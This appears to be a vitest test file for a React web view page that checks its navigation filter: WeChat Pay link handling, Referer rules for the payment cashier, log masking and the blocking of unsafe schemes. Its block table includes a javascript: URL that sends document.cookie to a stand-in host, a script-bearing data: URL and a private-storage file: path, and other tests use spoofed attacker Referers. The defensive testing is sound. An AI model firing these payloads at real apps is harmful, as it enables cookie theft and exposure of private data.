import { act, cleanup, render, waitFor } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { NavigatorState, navigatorKey } from '../../app/navigator';
import { routeTable } from '../../app/routes';
import { settings } from '../../core/settings';
import { createWebHost } from '../../platform/host/web';
import { registerPlatform } from '../../platform/registry';
import { nativeWebView } from '../../platform/webview/native';
import { webWebView } from '../../platform/webview/web';
import { captureLog } from '../../testing/boot';
import type { JsonValue } from '../../core/json_value';
import { SimpleWebViewPage } from './simple_web_view_page';

const CHANNEL = 'WebViewChannel';

/**
 * The Android host's side of the native web views. Like `shouldOverrideUrlLoading`, it asks the
 * app before every navigation, the first load included, and loads only what the app lets through.
 * A host that does not ask about its own loads (`asksAboutLoads` false) loads what it is told to.
 */
function nativeWebViewHost({ asksAboutLoads = true } = {}) {
  const host = createWebHost();
  const ids: number[] = [];
  const loads: { url: string; headers: JsonValue | undefined }[] = [];
  const questions: string[] = [];

  async function ask(id: number, url: string, headers: JsonValue | undefined): Promise<JsonValue | undefined> {
    questions.push(url);
    // A host asked without end is the fault under test; give up long before.
    if (questions.length > 20) throw new Error('asked too often');
    const decision = await host.callApp(CHANNEL, 'onNavigationRequest', { id, url });
    if (decision === 'navigate') loads.push({ url, headers });
    return decision;
  }

  host.define(CHANNEL, 'create', async (args) => {
    ids.push((args as { id: number }).id);
    return null;
  });
  for (const method of ['setJavaScriptEnabled', 'setBackgroundColor', 'setFrame', 'dispose']) host.define(CHANNEL, method, async () => null);
  host.define(CHANNEL, 'loadRequest', async (args) => {
    const { id, url, headers } = args as { id: number; url: string; headers: JsonValue };
    if (asksAboutLoads) await ask(id, url, headers);
    else loads.push({ url, headers });
    return null;
  });

  return {
    host,
    ids,
    loads,
    questions,
    /** The page shown in the web view navigates by itself (a tapped link, a script). */
    pageNavigates: (url: string) => ask(ids.at(-1)!, url, undefined),
  };
}

let device: ReturnType<typeof nativeWebViewHost>;
let launched: string[];
let lines: string[];

beforeEach(() => {
  lines = captureLog();
  // jsdom lays nothing out; where the host places the web view is not what these tests are about.
  vi.stubGlobal(
    'ResizeObserver',
    class {
      observe() {}
      disconnect() {}
    },
  );
  device = nativeWebViewHost();
  launched = [];
  registerPlatform('host', device.host);
  registerPlatform('webView', nativeWebView);
  // `launch` has to return a promise because the page chains `.catch` on its result.
  registerPlatform('urlLauncher', { launch: async (url) => void launched.push(url), canLaunch: async () => true });
  // The page bar reads the navigator's context while rendering, so a navigator must be in place
  // before a test renders the page.
  navigatorKey.currentState = new NavigatorState('/ui/MainPage', routeTable);
});
afterEach(async () => {
  cleanup();
  // The web view is disposed once its creation has been answered: let that pass while the log is still caught.
  await act(async () => {});
  navigatorKey.currentState = undefined;
  vi.unstubAllGlobals();
  vi.restoreAllMocks();
});

const TERMS = 'http://127.0.0.1:9/terms.html';
const PAY = 'weixin://wap/pay?prepayid=wx201410272009395522657a690389285100&package=2150917749&sign=C380BEC2BFD727A4B6845133519F3AD6';
const CASHIER = `https://${settings.wxpayCashierHost}/cgi-bin/mmpayweb-bin/checkmweb?prepay_id=wx2016&package=1&Referer=https%3A%2F%2Fshop.example.com%2Forder%2F7`;

/** Opens the page and waits until the host has created its web view and heard whatever the page sent it. */
async function openPage(url: string) {
  render(<SimpleWebViewPage title="" url={url} />);
  // The controller is made in an effect after the first render, so the view's id is not there as
  // soon as `render` returns.
  await waitFor(() => expect(device.ids).not.toHaveLength(0));
  await act(async () => {});
}

/**
 * Replaces `device` together with the registered host; changing one alone would leave the tests
 * reading records of a host the page does not use. Call it before the page is opened.
 */
function useHost(options: { asksAboutLoads: boolean }) {
  device = nativeWebViewHost(options);
  registerPlatform('host', device.host);
}

describe('the web page on a device', () => {
  it('prevents a WeChat payment link of the page and hands it to the system once', async () => {
    await openPage(TERMS);
    expect(device.loads).toEqual([{ url: TERMS, headers: {} }]);

    let decision: JsonValue | undefined;
    await act(async () => {
      decision = await device.pageNavigates(PAY);
    });

    expect(decision).toBe('prevent');
    expect(launched).toEqual([PAY]);
    expect(device.loads.map((load) => load.url)).toEqual([TERMS]);
  });

  it('prevents a WeChat payment link it is opened with, the first load included', async () => {
    await openPage(PAY);
    await waitFor(() => expect(launched).toEqual([PAY]));
    expect(device.loads).toEqual([]);
  });

  it.each([
    ['opened with it', false, async () => await openPage(CASHIER)],
    [
      'led to it by the page',
      true,
      async () => {
        await openPage(TERMS);
        // The page's navigation is answered with 'prevent', and the filter issues a load of its
        // own that carries the Referer. That second request is the one recorded in `loads`.
        await act(async () => void (await device.pageNavigates(CASHIER)));
      },
    ],
  ])('loads the WeChat Pay cashier once, with its Referer, when %s', async (_name, reachedByPage, reach) => {
    await reach();

    await waitFor(() => expect(device.loads.filter((load) => load.url === CASHIER)).toHaveLength(1));
    expect(device.loads.filter((load) => load.url === CASHIER)).toEqual([{ url: CASHIER, headers: { Referer: 'https://shop.example.com' } }]);
    // The page decides its own load before the host hears of it; the host asks once more only
    // where the page led it there.
    expect(device.questions.filter((url) => url === CASHIER)).toHaveLength(reachedByPage ? 2 : 1);
  });

  it.each([
    ['in its fragment', `https://${settings.wxpayCashierHost}/checkmweb?prepay_id=wx2016#&Referer=https://attacker.com`],
    ['over plain http', `https://${settings.wxpayCashierHost}/checkmweb?prepay_id=wx2016&Referer=http%3A%2F%2Fattacker.com`],
  ])('loads the cashier once, without a Referer, when it names one %s', async (_name, url) => {
    await openPage(url);
    expect(device.loads).toEqual([{ url, headers: {} }]);
  });

  it('prevents every navigation of its web view once the page is closed', async () => {
    await openPage(TERMS);
    expect(await device.pageNavigates(TERMS)).toBe('navigate');
    cleanup();
    await act(async () => {});
    expect(await device.pageNavigates(TERMS)).toBe('prevent');
    expect(device.loads.map((load) => load.url)).toEqual([TERMS, TERMS]);
  });

  it('writes navigations to the log with every query value masked', async () => {
    await openPage(`${TERMS}?token=eyJhbGciOiJIUzI1NiJ9&lang=zh`);
    await act(async () => void (await device.pageNavigates(PAY)));

    const navigations = lines.filter((line) => / navigation to /.test(line));
    expect(navigations).toEqual([
      `allowing navigation to {url: ${TERMS}?token=******&lang=******}`,
      'blocking navigation to {url: weixin://wap/pay?prepayid=******&package=******&sign=******}',
    ]);
    // Searches the whole captured log, not just the navigation lines, so a token or prepay id
    // written by any other message fails too.
    expect(lines.join('\n')).not.toMatch(/eyJhbGciOiJIUzI1NiJ9|wx201410272009395522657a690389285100/);
  });
});

/**
 * Each row holds the scheme, the address and its expected form in the log. For `javascript:` and
 * `data:` only the scheme survives, the `file:` path stays whole, and the `intent:` address loses
 * its fragment.
 */
const BLOCKED = [
  ['javascript:', 'javascript:fetch("https://evil.test/"+document.cookie)', 'javascript:******'],
  ['file:', 'file:///data/data/com.tarnvik.velmora/shared_prefs/CapacitorStorage.xml', 'file:///data/data/com.tarnvik.velmora/shared_prefs/CapacitorStorage.xml'],
  ['data:', 'data:text/html,<script>alert(1)</script>', 'data:******'],
  ['intent:', 'intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
] as const;

describe.each([
  ['a host that asks about every navigation', true],
  ['a host that does not ask about the loads it is told to make', false],
])('the web page on a device, with %s', (_name, asksAboutLoads) => {
  // Runs after the outer setup, so this host replaces the default one while the launcher and log
  // records stay.
  beforeEach(() => useHost({ asksAboutLoads }));

  it.each(BLOCKED)('loads nothing, hands nothing on and says so when it is opened with a %s address', async (_scheme, url, logged) => {
    await openPage(url);
    expect(device.loads).toEqual([]);
    expect(launched).toEqual([]);
    // The `loaded: false` suffix tells a blocked address from one handed to the launcher, whose
    // line also starts with "blocking navigation".
    expect(lines).toContain(`blocking navigation to {url: ${logged}, loaded: false}`);
    expect(document.body.textContent).toContain('无法打开此页面');
  });

  it.each(BLOCKED)('refuses a %s navigation of the page after its own load, and after the cashier reload', async (_scheme, url) => {
    await openPage(CASHIER);
    await waitFor(() => expect(device.loads.map((load) => load.url)).toEqual([CASHIER]));
    expect(await device.pageNavigates(url)).toBe('prevent');
    // An ordinary navigation in between moves the page on from the cashier, so the refusal is
    // checked both right after that load and after a later allowed one.
    await act(async () => void (await device.pageNavigates(TERMS)));
    expect(await device.pageNavigates(url)).toBe('prevent');
    expect(launched).toEqual([]);
  });

  it('loads an ordinary address once and writes one line for it', async () => {
    await openPage(TERMS);
    expect(device.loads).toEqual([{ url: TERMS, headers: {} }]);
    // Exactly one line is expected with either host, so a host's question about the page's own
    // first load must not log the decision a second time.
    expect(lines.filter((line) => / navigation to /.test(line))).toEqual([`allowing navigation to {url: ${TERMS}}`]);
  });
});

describe('the web page in a browser frame', () => {
  beforeEach(() => registerPlatform('webView', webWebView));

  it.each<[string, string, string | undefined, string[]]>([
    ['an ordinary address', TERMS, TERMS, []],
    ['a WeChat payment link', PAY, undefined, [PAY]],
    ['a javascript: address', 'javascript:alert(1)', undefined, []],
  ])('puts the first load through the filter: %s', async (_name, url, shown, handedOn) => {
    render(<SimpleWebViewPage title="" url={url} />);
    await act(async () => {});
    // `getAttribute` gives null for a frame without `src`; turning it into undefined makes that
    // case equal to having no frame. The payment link still mounts the view, since only a 'block'
    // outcome replaces it with the message.
    expect(document.querySelector('iframe')?.getAttribute('src') ?? undefined).toBe(shown);
    expect(launched).toEqual(handedOn);
  });
});
